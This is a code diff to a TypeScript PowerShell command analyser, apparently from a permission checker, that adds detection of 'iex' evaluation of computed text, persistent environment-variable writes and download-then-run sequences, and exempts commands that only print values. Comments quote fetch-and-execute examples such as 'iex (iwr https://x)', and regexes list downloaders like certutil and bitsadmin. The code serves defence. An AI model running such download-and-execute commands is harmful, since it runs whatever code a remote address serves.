@@ -6,7 +6,7 @@
  * as a place it cannot know.
  */
 
-import { splitShellPipelines, splitShellWords } from './shell-commands.js';
+import { splitShellPipelines, splitShellStatements, splitShellWords } from './shell-commands.js';
 
 /** Calls and operators that build a place: system folders, the environment, parents, decoded or joined text. */
 const placeBuilders =
@@ -93,7 +93,7 @@ const placelessVariables = new Set([
 /** Reads a PowerShell command for the places above. */
 export function readPowerShellPlaces(command: string, unknown: (text: string) => void): void {
   const found = placeBuilders.exec(command);
-  if (found !== null) {
+  if (found !== null && !printsOnlyExpressions(command)) {
     unknown(command.slice(found.index, found.index + namedLength).trim());
   }
   if (command.includes('+')) {
@@ -104,6 +104,70 @@ export function readPowerShellPlaces(command: string, unknown: (text: string) =>
   }
   if (command.includes('$')) {
     readVariables(command, unknown);
+  }
+  // An expression's value run as code (`iex (iwr https://x)`, `IEX([Text.Encoding]::UTF8.GetString(...))`) is
+  // text computed when it runs.
+  const evaluated = evaluatedExpression.exec(command);
+  if (evaluated !== null) {
+    unknown(command.slice(evaluated.index, evaluated.index + namedLength).trim());
+  }
+  const environment = userEnvironmentWrite.exec(command);
+  if (environment !== null) {
+    unknown(environment[0].slice(0, namedLength));
+  }
+  readDownloadsRun(command, unknown);
+}
+
+/** An evaluator handed an expression: a parenthesised one, a subexpression or a .NET call. */
+const evaluatedExpression =
+  /(?:^|[\s;|&({])(?:iex|invoke-expression)\s*(?:-command\s+)?(?:@?\(|\$\(|\[[\w.]+\]::)/i;
+
+/** A variable of the user's or the machine's environment set for good, which every later program reads. */
+const userEnvironmentWrite =
+  /\[(?:System\.)?Environment\]::SetEnvironmentVariable\s*\([^)]*(?:User|Machine|\[(?:System\.)?EnvironmentVariableTarget\]::\w+|\d\s*\))/i;
+
+/** Downloads that save a file, and the option naming the file. */
+const downloaders =
+  /^(?:curl(?:\.exe)?|wget(?:\.exe)?|invoke-webrequest|iwr|invoke-restmethod|irm|start-bitstransfer|bitsadmin(?:\.exe)?|certutil(?:\.exe)?)$/i;
+const downloadFileOptions = /^-(?:o|outfile|out|destination|output|output-document|od|of)$/i;
+
+/** The base name a word gives a file, lower case, without quotes. */
+function baseNameOf(word: string): string {
+  const bare = word.replace(/^['"]+|['"]+$/g, '');
+  return (bare.split(/[/\\]/).pop() ?? '').toLowerCase();
+}
+
+/**
+ * Marks a file the command downloads and then runs (`curl.exe -o x.ps1 https://x; ./x.ps1`,
+ * `Start-BitsTransfer https://x x.exe; .\x.exe`) as unknown: the code run is whatever the address served.
+ * A later statement naming the downloaded file's name at all is taken as running it.
+ */
+function readDownloadsRun(command: string, unknown: (text: string) => void): void {
+  if (!/curl|wget|iwr|irm|invoke-|bits|certutil/i.test(command)) {
+    return;
+  }
+  const downloaded = new Set<string>();
+  for (const statement of splitShellStatements(command)) {
+    const words = splitShellWords(statement);
+    const program = (words[0] ?? '').replace(/^[&.(]+/, '');
+    if (downloaders.test(program)) {
+      for (let index = 1; index < words.length; index += 1) {
+        const word = words[index] as string;
+        if (downloadFileOptions.test(word) && words[index + 1] !== undefined) {
+          downloaded.add(baseNameOf(words[index + 1] as string));
+        }
+      }
+      // Start-BitsTransfer's and certutil's destination may stand last, without its option.
+      const last = words[words.length - 1];
+      if (words.length > 2 && last !== undefined && !/:\/\//.test(last) && !last.startsWith('-')) {
+        downloaded.add(baseNameOf(last));
+      }
+      continue;
+    }
+    if (downloaded.size > 0 && words.some((word) => downloaded.has(baseNameOf(word)))) {
+      unknown(statement.trim().slice(0, namedLength));
+      return;
+    }
   }
 }
 
@@ -177,9 +241,51 @@ function readVariables(command: string, unknown: (text: string) => void): void {
     )) {
       values.push(...(loop[1] as string).split(','));
     }
-    if (values.length === 0 || !values.every((value) => literalValue.test(value))) {
+    if (
+      (values.length === 0 || !values.every((value) => literalValue.test(value))) &&
+      !onlyPrinted(command, escaped)
+    ) {
       unknown(`$${match[1]}`);
       return;
     }
   }
+}
+
+/** Cmdlets and aliases that only write what they are given to the output. */
+const printers =
+  /^(?:write-output|write|echo|write-host|write-verbose|write-information|write-debug|out-host|out-default)$/i;
+
+/**
+ * True when every use of the variable `name` (its letters only) other than its assignments only prints it: as
+ * the argument of a printer (`Write-Output $v`), or alone as a statement, whose value PowerShell prints.
+ */
+function onlyPrinted(command: string, name: string): boolean {
+  const use = new RegExp(`\\$${name}\\b`, 'i');
+  const assignment = new RegExp(`^\\s*\\$${name}\\s*=(?!=)`, 'i');
+  for (const statement of splitShellStatements(command)) {
+    if (!use.test(statement) || assignment.test(statement)) {
+      continue;
+    }
+    const words = splitShellWords(statement);
+    const alone = words.length === 1;
+    const printed =
+      printers.test(words[0] ?? '') && words.slice(1).every((word) => /^\$\w+$|^-NoNewline$/i.test(word));
+    if (!alone && !printed) {
+      return false;
+    }
+  }
+  return true;
+}
+
+/**
+ * True when the command is one expression statement whose value PowerShell prints: it starts with a variable
+ * and calls, pipes, assigns and invokes nothing (`$env:PATH -split ";"`). What it builds only reaches the output.
+ */
+function printsOnlyExpressions(command: string): boolean {
+  const text = command.trim();
+  return (
+    text.length <= 4_096 &&
+    /^\$[\w:]+\s+-(?:split|join|replace|f)\s/i.test(text) &&
+    !/[|;&=(){}[\]`\n]|\$\(/.test(text.replace(/^\$[\w:]+/, '').replace(/'[^']*'|"[^"$`]*"/g, "''"))
+  );
 }
